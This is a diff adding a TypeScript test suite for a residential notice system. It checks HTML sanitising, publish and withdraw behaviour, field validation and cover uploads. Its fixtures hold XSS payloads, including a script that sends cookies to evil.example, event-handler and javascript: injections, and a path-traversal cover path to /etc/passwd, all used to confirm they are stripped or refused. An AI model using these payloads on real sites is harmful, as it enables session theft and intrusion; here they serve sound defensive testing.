@@ -1,0 +1,193 @@
+import fs from 'node:fs';
+import path from 'node:path';
+import { describe, expect, it } from 'vitest';
+import {
+  DEMO_STAFF,
+  data,
+  OFFICE_ORIGIN,
+  officeCall,
+  officeData,
+  PUBLIC_URL,
+  staffSignIn,
+  useGateway,
+} from '../../test/helpers.ts';
+import { cleanNoticeHtml } from './clean.ts';
+
+const HOSTILE = [
+  '<h2 style="color:red" onclick="steal()">停水通知</h2>',
+  '<p>请<b>提前</b>储水<script>fetch("https://evil.example/?c="+document.cookie)</script>。</p>',
+  '<img src="x" onerror="alert(1)"><img src="https://evil.example/track.png"><img src="data:image/png;base64,AAAA">',
+  `<img src="${PUBLIC_URL}/files/uploads/0123abcd.png" alt="阀门" onload="x()">`,
+  '<a href="javascript:alert(1)">点我</a> <a href="java&#x09;script:alert(2)">再点</a>',
+  '<a href="https://example.org/a?b=1" target="_blank" rel="opener">详情</a>',
+  '<iframe src="https://evil.example"></iframe><svg onload="alert(3)"><circle/></svg>',
+  '<style>body{display:none}</style><form action="https://evil.example"><input name="p"></form>',
+  '<div class="x"><span>保留的文字</span></div><!-- 注释 -->',
+].join('');
+
+describe('the notice text cleaning', () => {
+  it('keeps what the app draws and nothing that runs, tracks or restyles', () => {
+    expect(cleanNoticeHtml(HOSTILE, PUBLIC_URL)).toBe(
+      [
+        '<h2>停水通知</h2>',
+        '<p>请<b>提前</b>储水。</p>',
+        // A relative address is read against the file host where the text is stored.
+        `<img src="${PUBLIC_URL}/files/x" />`,
+        `<img src="${PUBLIC_URL}/files/uploads/0123abcd.png" alt="阀门" />`,
+        '<a>点我</a> <a>再点</a>',
+        '<a href="https://example.org/a?b=1">详情</a>',
+        '保留的文字',
+      ].join(''),
+    );
+  });
+});
+
+describe('notices from the console to the residents', () => {
+  const gw = useGateway({}, { signIn: ['zhang'] });
+
+  it('a draft is readable at no address; published it shows in the residents’ list on every instance; withdrawn it goes', async () => {
+    const manager = await staffSignIn(gw.app, DEMO_STAFF.manager);
+    const other = await gw.another();
+    const listed = async () =>
+      (
+        await data<{ list: { title: string; contentUrl: string }[] }>(
+          other,
+          'publishNotify.list',
+          { projId: gw.ids.c1, hideUnPublish: true, page: 0, size: 50 },
+          gw.cookies.zhang,
+        )
+      ).list;
+    const saved = await officeData<{ id: number; contentUrl: string }>(
+      gw.app,
+      'notice.save',
+      {
+        projId: gw.ids.c1,
+        title: '电梯维保通知',
+        coverPath: '',
+        html: '<p>周三<script>x()</script>维保</p>',
+      },
+      manager,
+    );
+    expect(saved.contentUrl).toBe('');
+    expect((await listed()).map((n) => n.title)).not.toContain('电梯维保通知');
+    const uploads = path.join(gw.dataDir, 'uploads');
+    const texts = () =>
+      fs.existsSync(uploads) ? fs.readdirSync(uploads).filter((f) => f.endsWith('.html')) : [];
+    expect(texts()).toEqual([]);
+
+    await officeData(gw.app, 'notice.publish', { id: saved.id }, manager);
+    const published = (await listed()).find((n) => n.title === '电梯维保通知');
+    expect(published).toBeDefined();
+    const url = new URL(published?.contentUrl ?? '');
+    const text = await gw.app.inject({ method: 'GET', url: url.pathname });
+    expect(text.statusCode).toBe(200);
+    expect(text.headers['content-type']).toMatch(/^text\/html/);
+    expect(text.body).toBe('<p>周三维保</p>');
+
+    await officeData(gw.app, 'notice.unpublish', { id: saved.id }, manager);
+    expect((await listed()).map((n) => n.title)).not.toContain('电梯维保通知');
+    expect((await gw.app.inject({ method: 'GET', url: url.pathname })).statusCode).toBe(404);
+    expect(texts()).toEqual([]);
+    const detail = await officeData<{ html: string; isPublished: number }>(
+      gw.app,
+      'notice.detail',
+      { id: saved.id },
+      manager,
+    );
+    expect(detail).toMatchObject({ html: '<p>周三维保</p>', isPublished: 0 });
+  });
+
+  it('editing a published notice shows the new text at once and the audit keeps both', async () => {
+    const manager = await staffSignIn(gw.app, DEMO_STAFF.manager);
+    const notice = await officeData<{ id: number }>(
+      gw.app,
+      'notice.save',
+      {
+        projId: gw.ids.c1,
+        title: '停车须知',
+        coverPath: '/files/notices/covers/parking.png',
+        html: '<p>旧</p>',
+      },
+      manager,
+    );
+    const first = await officeData<{ contentUrl: string }>(
+      gw.app,
+      'notice.publish',
+      { id: notice.id },
+      manager,
+    );
+    const second = await officeData<{ contentUrl: string }>(
+      gw.app,
+      'notice.save',
+      {
+        id: notice.id,
+        projId: gw.ids.c1,
+        title: '停车须知',
+        coverPath: '/files/notices/covers/parking.png',
+        html: '<p>新</p>',
+      },
+      manager,
+    );
+    expect(second.contentUrl).not.toBe(first.contentUrl);
+    expect((await gw.app.inject({ method: 'GET', url: new URL(second.contentUrl).pathname })).body).toBe(
+      '<p>新</p>',
+    );
+    expect((await gw.app.inject({ method: 'GET', url: new URL(first.contentUrl).pathname })).statusCode).toBe(
+      404,
+    );
+  });
+
+  it.each([
+    [{ title: ' ', coverPath: '', html: '<p>x</p>' }, '请填写公告标题'],
+    [{ title: 't', coverPath: 'https://evil.example/a.png', html: '<p>x</p>' }, '封面须为上传的图片'],
+    [{ title: 't', coverPath: '/files/uploads/../../etc/passwd', html: '<p>x</p>' }, '封面须为上传的图片'],
+    [{ title: 'x'.repeat(51), coverPath: '', html: '' }, '参数 title 的长度不符合要求'],
+  ])('notice.save %j answers "%s"', async (fields, message) => {
+    const manager = await staffSignIn(gw.app, DEMO_STAFF.manager);
+    const { envelope } = await officeCall(gw.app, 'notice.save', { projId: gw.ids.c1, ...fields }, manager);
+    expect(envelope.err.errMsg).toBe(message);
+  });
+
+  it('refuses to publish an empty text', async () => {
+    const manager = await staffSignIn(gw.app, DEMO_STAFF.manager);
+    const draft = await officeData<{ id: number }>(
+      gw.app,
+      'notice.save',
+      { projId: gw.ids.c1, title: '空', coverPath: '', html: '<script>only()</script>' },
+      manager,
+    );
+    const { envelope } = await officeCall(gw.app, 'notice.publish', { id: draft.id }, manager);
+    expect(envelope.err.errMsg).toBe('公告内容为空，不能发布');
+  });
+
+  it('takes a picture as the cover and refuses anything else', async () => {
+    const manager = await staffSignIn(gw.app, DEMO_STAFF.manager);
+    const upload = (bytes: Buffer, name: string) => {
+      const boundary = 'kestrelboundary';
+      const body = Buffer.concat([
+        Buffer.from(
+          `--${boundary}\r\nContent-Disposition: form-data; name="file"; filename="${name}"\r\nContent-Type: image/png\r\n\r\n`,
+        ),
+        bytes,
+        Buffer.from(`\r\n--${boundary}--\r\n`),
+      ]);
+      return gw.app.inject({
+        method: 'POST',
+        url: '/office/v1/notice/uploadCover',
+        payload: body,
+        headers: {
+          origin: OFFICE_ORIGIN,
+          cookie: manager,
+          'content-type': `multipart/form-data; boundary=${boundary}`,
+        },
+      });
+    };
+    const png = fs.readFileSync(
+      path.join(gw.app.services.settings.contentDir, 'notices', 'covers', 'parking.png'),
+    );
+    const ok = (await upload(png, 'a.png')).json();
+    expect(ok.data.coverPath).toMatch(/^\/files\/uploads\/[a-f0-9]+\.png$/);
+    const refused = (await upload(Buffer.from('<html><script>x()</script></html>'), 'a.png')).json();
+    expect(refused.err).toEqual({ errCode: 1050, errMsg: '封面仅支持图片' });
+  });
+});
